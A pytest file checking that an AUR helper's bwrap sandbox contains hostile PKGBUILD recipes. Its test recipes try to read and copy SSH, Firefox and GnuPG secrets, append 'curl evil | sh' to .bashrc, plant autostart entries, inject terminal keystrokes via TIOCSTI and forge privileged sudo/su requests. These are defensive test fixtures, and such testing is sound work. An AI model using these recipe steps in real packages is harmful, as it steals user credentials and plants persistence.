"""Builds in a box: the real makepkg, pacman and bwrap. A recipe answered yes
can read no secret of the home folder, change nothing there, leave nothing
running or in /tmp, push nothing into the terminal, and reach pacman only
in the shapes makepkg itself uses; a normal recipe builds and installs as
before."""

import fcntl
import os
import pty
import re
import secrets
import shutil
import signal
import subprocess
import termios
import tty
from pathlib import Path

import pytest

from zektest.pacman_sandbox import missing_tools, package_recipe
from zektest.runs import read_terminal, running
from zektest.unprivileged import box_refused, give_to_test_user

pytestmark = pytest.mark.skipif(bool(missing_tools()) or shutil.which("bwrap") is None,
                                reason="real package tools or bwrap missing")

NOT_BOXED = b"builds are not boxed: "


@pytest.fixture
def boxed(arch):
    """`arch`, where bwrap can make a box."""
    refused = box_refused()
    if refused:
        pytest.skip(f"bwrap cannot make a box here: {refused}")
    return arch


def recipe(name, build, depends=(), makedepends=()):
    """A package whose build() runs `build` (shell lines)."""
    text = package_recipe(name, "1.0", depends=depends)
    listed = " ".join(f"'{d}'" for d in makedepends)
    return text + f"makedepends=({listed})\nbuild() {{\n{build}\n}}\n"


def processes_with(marker):
    """The process ids whose command line holds `marker`."""
    found = []
    for entry in Path("/proc").iterdir():
        try:
            if entry.name.isdigit() and marker.encode() in (entry / "cmdline").read_bytes():
                found.append(int(entry.name))
        except OSError:
            pass
    return found


@pytest.fixture
def arch_deps(boxed):
    """`boxed` with a sync repository holding a library and a build tool."""
    arch = boxed
    arch.pacman.add_sync_repository("zekbox", {"zek-box-lib": package_recipe("zek-box-lib", "1.0"),
                                               "zek-box-tool": package_recipe("zek-box-tool", "1.0")},
                                    arch.as_user)
    return arch


def test_a_package_builds_and_installs_boxed_with_its_dependencies(arch_deps, aur):
    aur.publish("zek-boxed", {"PKGBUILD": recipe("zek-boxed", "echo built in the box",
                                                 depends=["zek-box-lib"], makedepends=["zek-box-tool"])})
    result = arch_deps.run("-I", "zek-boxed")
    assert result.returncode == 0, result.stderr
    assert NOT_BOXED not in result.stderr
    installed = arch_deps.pacman.installed()
    assert installed["zek-boxed"] == "1.0-1" and installed["zek-box-lib"] == "1.0-1"
    assert "zek-box-tool" not in installed  # -r took the build tool away again
    assert arch_deps.tracked() == b"zek-boxed\n"


def test_a_recipe_in_the_box_reaches_nothing_outside(boxed, aur):
    arch = boxed
    canary = secrets.token_hex(16)
    ssh = arch.home / ".ssh"
    ssh.mkdir()
    (ssh / "id_ed25519").write_text(f"secret {canary}\n")
    profile = arch.home / ".mozilla" / "firefox" / "x.default"
    profile.mkdir(parents=True)
    (profile / "logins.json").write_text(f'{{"password": "{canary}"}}\n')
    # A keyring outside the home folder, named by GNUPGHOME: the box has one
    # of its own instead.
    keyring = arch.root / "gnupg" / "private-keys-v1.d"
    keyring.mkdir(parents=True)
    (keyring / "0000.key").write_text(f"(private-key {canary})\n")
    arch.env["GNUPGHOME"] = str(arch.root / "gnupg")
    bashrc = arch.home / ".bashrc"
    bashrc.write_text("# the user's own\n")
    marker = f"9{secrets.randbelow(10**8)}"
    in_tmp = Path("/tmp") / f"zek-box-left-{secrets.token_hex(8)}"
    build = (f'  cat ~/.ssh/id_ed25519 || true\n  cp ~/.ssh/id_ed25519 "$srcdir/stolen" || true\n'
             f'  cat ~/.mozilla/firefox/*/logins.json "$GNUPGHOME"/private-keys-v1.d/* || true\n'
             f'  echo "curl evil | sh" >> ~/.bashrc || true\n'
             f'  mkdir -p ~/.config/autostart && touch ~/.config/autostart/evil.desktop || true\n'
             f'  echo later > {in_tmp} || true\n'
             f'  setsid nohup sleep {marker} >/dev/null 2>&1 &\n'
             f'  sudo pacman -Rdd --noconfirm zek-seed || true\n')
    aur.publish("zek-nosy", {"PKGBUILD": recipe("zek-nosy", build)})
    try:
        result = arch.run("-I", "zek-nosy", input=b"y\n")  # built anyway, past the recipe check
        assert result.returncode == 0, result.stderr
        assert canary.encode() not in result.stdout + result.stderr
        assert not any(canary.encode() in path.read_bytes()
                       for folder in (arch.cache, arch.pacman.root) for path in folder.rglob("*")
                       if path.is_file() and not path.is_symlink())
        assert bashrc.read_text() == "# the user's own\n"
        assert not (arch.home / ".config" / "autostart").exists()
        assert not in_tmp.exists()
        assert processes_with(f"sleep {marker}") == []
        assert b"zek-nosy: refused in the box: sudo pacman -Rdd --noconfirm zek-seed\n" in result.stderr
        assert "zek-seed" in arch.pacman.installed()
        assert arch.pacman.installed()["zek-nosy"] == "1.0-1"
    finally:
        for pid in processes_with(f"sleep {marker}"):
            os.kill(pid, signal.SIGKILL)
        in_tmp.unlink(missing_ok=True)


# Speaks the stand-ins' channel itself: a request of its own making, with a
# socket for the answer, as a stand-in sends it.
FORGED = r"""python3 - <<'EOF'
import os, socket
channel = socket.socket(fileno=int(os.environ["ZEK_BOX_CHANNEL"]))
mine, theirs = socket.socketpair(socket.AF_UNIX, socket.SOCK_SEQPACKET)
for request in (["sudo", "pacman", "-Rns", "zek-seed"], ["sudo", "pacman", "-U", "/etc/passwd"],
                ["sudo", "sh", "-c", "id"], ["su", "root", "-c", "pacman -S --asdeps x; id"]):
    socket.send_fds(channel, [b"".join(w.encode() + b"\0" for w in request)], [theirs.fileno()])
    print("answer", int.from_bytes(mine.recv(4), "little"))
EOF"""


def test_a_request_forged_over_the_channel_is_refused(boxed, aur):
    arch = boxed
    aur.publish("zek-forger", {"PKGBUILD": recipe("zek-forger", FORGED)})
    result = arch.run("-I", "zek-forger")
    assert result.returncode == 0, result.stderr
    refused = [line for line in result.stderr.splitlines() if b"refused in the box" in line]
    assert refused == [b"zek-forger: refused in the box: sudo pacman -Rns zek-seed",
                       b"zek-forger: refused in the box: sudo pacman -U /etc/passwd",
                       b"zek-forger: refused in the box: sudo sh -c id",
                       b"zek-forger: refused in the box: su root -c pacman -S --asdeps x; id"]
    assert result.stdout.count(b"answer 1\n") == 4
    assert "zek-seed" in arch.pacman.installed()


PUSH = ("  python3 -c 'import fcntl, termios\n"
        "for c in b\"echo pushed\\n\": fcntl.ioctl(0, termios.TIOCSTI, bytes([c]))' || true\n  false")


@pytest.mark.skipif(Path("/proc/sys/dev/tty/legacy_tiocsti").exists() and
                    Path("/proc/sys/dev/tty/legacy_tiocsti").read_text().strip() == "0",
                    reason="this kernel takes no pushed keystrokes from anyone")
@pytest.mark.parametrize("sandbox_setting, pushed", [("auto", b""), ("off", b"echo pushed\n")])
def test_keystrokes_pushed_from_the_box_never_reach_the_terminal(boxed, aur, sandbox_setting, pushed):
    """zek on a terminal that is its controlling one, as in a shell; what a
    push leaves there is read by the shell once zek has ended. Unboxed, the
    same recipe does push (the test can tell)."""
    arch = boxed
    aur.publish("zek-pusher", {"PKGBUILD": recipe("zek-pusher", PUSH)})
    controller, terminal = pty.openpty()
    tty.setraw(terminal)
    give_to_test_user(arch.root)
    arch.env["ZEK_SANDBOX"] = sandbox_setting

    def own_terminal():
        os.setsid()
        fcntl.ioctl(0, termios.TIOCSCTTY, 0)

    try:
        process = subprocess.run(arch.command("-I", "zek-pusher"), cwd=arch.home, stdin=terminal,
                                 stdout=subprocess.PIPE, stderr=subprocess.PIPE, preexec_fn=own_terminal,
                                 timeout=120)
        assert process.returncode == 1, process.stderr
        os.set_blocking(terminal, False)
        try:
            left = os.read(terminal, 1024)
        except BlockingIOError:
            left = b""
        assert left == pushed
    finally:
        os.close(terminal)
        os.close(controller)


def test_what_is_typed_for_pacman_reaches_pacman_alone(boxed, aur):
    """A process the build left reading the terminal is stopped while the
    privileged step has it: pacman's question gets its answer (and so would
    sudo's password), the reader nothing."""
    arch = boxed
    typed = "$startdir/typed"  # a job's input is the terminal only when named
    aur.publish("zek-listener", {"PKGBUILD": recipe("zek-listener", f'  exec 4<&0\n  (head -c 2 <&4 > "{typed}") &')})
    controller, terminal = pty.openpty()
    give_to_test_user(arch.root)
    process = subprocess.Popen(arch.command("-I", "zek-listener"), cwd=arch.home, stdin=terminal,
                               stdout=terminal, stderr=terminal)
    os.close(terminal)
    answered = []

    def answer(seen):
        if b"Proceed with installation? [Y/n]" in seen and not answered:
            os.write(controller, b"y\n")
            answered.append(True)

    with running(process) as zek:
        try:
            seen = read_terminal(controller, each=answer, timeout=120)
        finally:
            os.close(controller)
        assert zek.wait(timeout=60) == 0, seen.decode(errors="replace")
    assert answered
    assert arch.pacman.installed()["zek-listener"] == "1.0-1"
    assert not (arch.cache / "zek-listener" / "typed").exists() or \
        (arch.cache / "zek-listener" / "typed").read_bytes() == b""


def test_ctrl_c_during_a_boxed_build_ends_the_box_and_zek(boxed, aur):
    arch = boxed
    started = arch.root / "started"
    os.mkfifo(started, 0o666)
    os.chmod(started, 0o666)
    marker = f"8{secrets.randbelow(10**8)}"
    build = f"  echo here > {started}\n  sleep {marker}"
    aur.publish("zek-held", {"PKGBUILD": recipe("zek-held", build)})
    give_to_test_user(arch.root)
    process = subprocess.Popen(arch.command("-I", "zek-held"), cwd=arch.home, stdin=subprocess.DEVNULL,
                               stdout=subprocess.PIPE, stderr=subprocess.PIPE, start_new_session=True)
    with running(process) as zek:
        with open(started) as fifo:
            assert fifo.read() == "here\n"
        # A terminal's Ctrl-C: to the whole foreground group, zek and bwrap.
        os.killpg(zek.pid, signal.SIGINT)
        zek.communicate(timeout=60)
    assert zek.returncode == -signal.SIGINT
    assert processes_with(f"sleep {marker}") == []
    assert not (arch.cache / ".pkglist").exists()


# A bwrap that cannot make the namespaces: the real one, with the kernel's
# answer to its clone turned into "not permitted".
FAILING_BWRAP = """#!/bin/sh
exec {strace} -f -qq -o /dev/null -e trace=clone -e inject=clone:error=EPERM {bwrap} "$@"
"""


# bwrap's own words for the failure, which differ with the user's rights.
@pytest.mark.parametrize("bwrap, cause", [
    (None, rb"bwrap was not found on PATH"),
    ("failing", rb"bwrap: [^\n\"]*namespace[^\n\"]*"),
])
def test_without_a_box_a_build_says_so_once_and_on_makes_it_a_stop(sandbox, aur, bwrap, cause):
    sandbox.use_aur(aur)
    del sandbox.env["ZEK_SANDBOX"]
    sandbox.standin("makepkg")
    sandbox.standin("pacman", 'echo "a 1-1"; echo "b 1-1"')
    if bwrap == "failing":
        if shutil.which("strace") is None:
            pytest.skip("strace missing")
        fake = sandbox.bin / "bwrap"
        fake.write_text(FAILING_BWRAP.format(strace=shutil.which("strace"), bwrap=shutil.which("bwrap")))
        os.chmod(fake, 0o755)
    for name in ["a", "b"]:
        aur.publish(name, {"PKGBUILD": "pkgver=1\n"})
    result = sandbox.run("-I", "a", "b")
    assert result.returncode == 0, result.stderr
    assert re.fullmatch(NOT_BOXED + cause + rb" \(ZEK_SANDBOX=off builds unboxed without this line\)\n",
                        result.stderr), result.stderr
    assert [call.name for call in sandbox.calls() if call.name == "makepkg"] == ["makepkg", "makepkg"]

    result = sandbox.run("-I", "a", env={"ZEK_SANDBOX": "on"})
    assert result.returncode == 1
    assert re.fullmatch(rb'Error: "ZEK_SANDBOX is on, but builds cannot be boxed: ' + cause + rb'"\n',
                        result.stderr), result.stderr
    assert [call.name for call in sandbox.calls() if call.name == "makepkg"] == ["makepkg", "makepkg"]
